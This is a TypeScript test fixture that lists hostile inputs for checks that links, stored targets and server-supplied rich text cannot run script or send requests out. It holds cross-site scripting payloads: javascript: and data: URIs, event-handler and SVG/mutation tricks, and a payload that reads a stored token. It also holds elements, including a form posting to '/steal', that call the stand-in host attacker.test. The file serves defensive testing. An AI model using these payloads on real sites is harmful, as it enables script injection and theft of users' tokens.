// Hostile inputs for the journeys that check that nothing from a link, a stored target or a
// server text runs script: each one, if it worked, would open a dialog or send a request to
// the address below, which the journeys watch for.

/** The stranger's address; no request may ever leave for it. */
export const ATTACKER = 'http://attacker.test';

/** Navigation targets a link or the server could name. */
export const HOSTILE_ADDRESSES = [
  "javascript:alert(parent.localStorage['morvaline:token'])//",
  'JaVaScRiPt:alert(1)',
  ' javascript:alert(1)',
  'java\tscript:alert(1)',
  'javascript%3Aalert(1)',
  'data:text/html,<script>alert(1)</script>',
  'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==',
  'vbscript:msgbox(1)',
  'blob:http://127.0.0.1/x',
  'file:///etc/passwd',
  'about:blank',
  '//attacker.test/x.html',
];

/** Rich text a content file or a book could carry. */
export const HOSTILE_HTML = [
  '<script>alert(1)</script>',
  '<img src=x onerror="alert(1)">',
  `<img src="${ATTACKER}/pixel.png">`,
  '<img src="data:image/svg+xml,<svg xmlns=%22http://www.w3.org/2000/svg%22 onload=%22alert(1)%22/>">',
  '<svg><script>alert(1)</script></svg>',
  '<svg onload="alert(1)"><circle r="5"/></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>',
  `<style>body{background:url(${ATTACKER}/style.png)}</style><p>样式</p>`,
  `<p style="background:url(${ATTACKER}/inline.png)">行内样式</p>`,
  '<a href="javascript:alert(1)">点我</a>',
  `<a href="${ATTACKER}/go">去别处</a>`,
  `<form action="${ATTACKER}/steal"><input name="q" autofocus onfocus="alert(1)"><button>提交</button></form>`,
  `<iframe src="${ATTACKER}/frame.html"></iframe>`,
  '<iframe srcdoc="<script>parent.alert(1)</script>"></iframe>',
  `<object data="${ATTACKER}/x.swf"></object><embed src="${ATTACKER}/y.swf">`,
  `<video src="${ATTACKER}/v.mp4" autoplay onplay="alert(1)"></video>`,
  `<link rel="stylesheet" href="${ATTACKER}/x.css">`,
  `<meta http-equiv="refresh" content="0;url=${ATTACKER}/">`,
  `<base href="${ATTACKER}/"><img src="relative.png">`,
  '<details open ontoggle="alert(1)">细节</details>',
  '<div onmouseover="alert(1)" onclick="alert(1)">悬停</div>',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>">',
  '<template><img src=x onerror=alert(1)></template>',
  '<img srcset="x 1x" src=x onerror=alert(1)>',
  `<img src="https://attacker.test/remote.jpg" alt="远程图片">`,
];
